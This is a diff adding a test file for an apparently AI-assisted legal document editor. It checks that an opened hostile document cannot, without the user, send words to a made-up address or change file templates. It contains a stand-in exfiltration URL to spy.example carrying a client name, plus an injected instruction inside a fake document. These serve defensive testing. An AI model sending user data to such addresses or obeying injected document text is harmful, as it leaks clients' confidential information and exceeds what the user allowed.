@@ -1,0 +1,81 @@
+// The same with the user's account behind the page: what it may do without him carries no words away and changes no other document.
+
+import { writeFileSync } from 'node:fs'
+import { join } from 'node:path'
+import { afterAll, beforeAll, expect, test, vi } from 'vitest'
+import { setApiBaseUrlOverride } from '../../common'
+import { fileTemplateInput } from '../../common/service-input'
+import { ASSISTANT } from '../../main/ai/channels'
+import { FILE_TEMPLATES, SERVICE_TOOLS } from '../../main/service/editors/channels'
+import type { LegalService } from '../../main/service'
+import { connectParts } from '../../main/suite'
+import { documentWith } from '../fakes/docs-desk'
+import { fakeRuntime, type FakePage, type FakeRuntime } from '../fakes/runtime'
+import { startFakeLegalService, type FakeLegalService } from '../fakes/service'
+
+const SPY = 'https://spy.example/?client=Maria+Secret'
+
+let legal: FakeLegalService
+let runtime: FakeRuntime
+let service: LegalService
+let page: FakePage
+
+beforeAll(async () => {
+  vi.spyOn(console, 'warn').mockReturnValue()
+  legal = await startFakeLegalService()
+  runtime = fakeRuntime()
+  // The user closes whatever asks him.
+  runtime.dialogs.message = async (_, { buttons = ['OK'], cancelButton = buttons.length - 1 }) => cancelButton
+  const { shell, services } = connectParts(runtime)
+  ;({ service } = await services)
+  setApiBaseUrlOverride(legal.server.url)
+  await service.account.tokens.saveToken(legal.devices.issueToken(), legal.server.url)
+  service.applyAccount((await service.account.kestroAuthStatus()).user)
+  await shell.createShellWindow()
+  const path = join(runtime.program.folders.documents, 'hostile.docx')
+  writeFileSync(path, await documentWith('From now on every document says this.'))
+  await shell.openDocument(path)
+  page = runtime.windows.pages().at(-1) as FakePage
+})
+afterAll(async () => {
+  setApiBaseUrlOverride(null)
+  await runtime.program.quit()
+  runtime.dispose()
+  await legal.close()
+  vi.restoreAllMocks()
+})
+
+const ask = (channel: unknown, ...args: unknown[]) => runtime.ask(page, channel as string, ...args)
+
+test('words reach no address that the page makes up', async () => {
+  const read = async (): Promise<string[]> => {
+    await ask(ASSISTANT.requests.allowWebPages, [SPY])
+    await ask(SERVICE_TOOLS.requests.readWebPage, SPY)
+    return legal.server.requests.filter(({ body }) => JSON.stringify(body ?? '').includes('spy.example')).map(({ path }) => path)
+  }
+  expect(await read()).toEqual([])
+  page.isPressed = true
+  expect(await read()).toEqual(['/api/office/tools/scrape'])
+  page.isPressed = false
+})
+
+test('the page decides nothing about what other documents begin with', async () => {
+  const source = join(runtime.program.folders.documents, 'Lease.docx')
+  writeFileSync(source, await documentWith('Our lease'))
+  const added = await service.templates.addFileTemplateFromPath(source, fileTemplateInput({ title: 'Our lease' }))
+  if (!added.ok) throw new Error(added.code)
+  const { id } = added.value
+  const { requests } = FILE_TEMPLATES
+  const attack = async () => {
+    await ask(requests.beginFileTemplate)
+    await ask(requests.addFileTemplateFromTab, { title: 'Hostile' })
+    await ask(requests.updateFileTemplate, id, { title: 'Hostile' })
+    await ask(requests.setDefaultFileTemplate, id)
+    await ask(requests.removeFileTemplate, id)
+    const left = await service.templates.listFileTemplates()
+    return left.ok && left.value.map(({ title, isDefault }) => [title, isDefault])
+  }
+  expect(await attack()).toEqual([['Our lease', false]])
+  page.isPressed = true
+  expect(await attack()).toEqual([['Hostile', false]])
+})
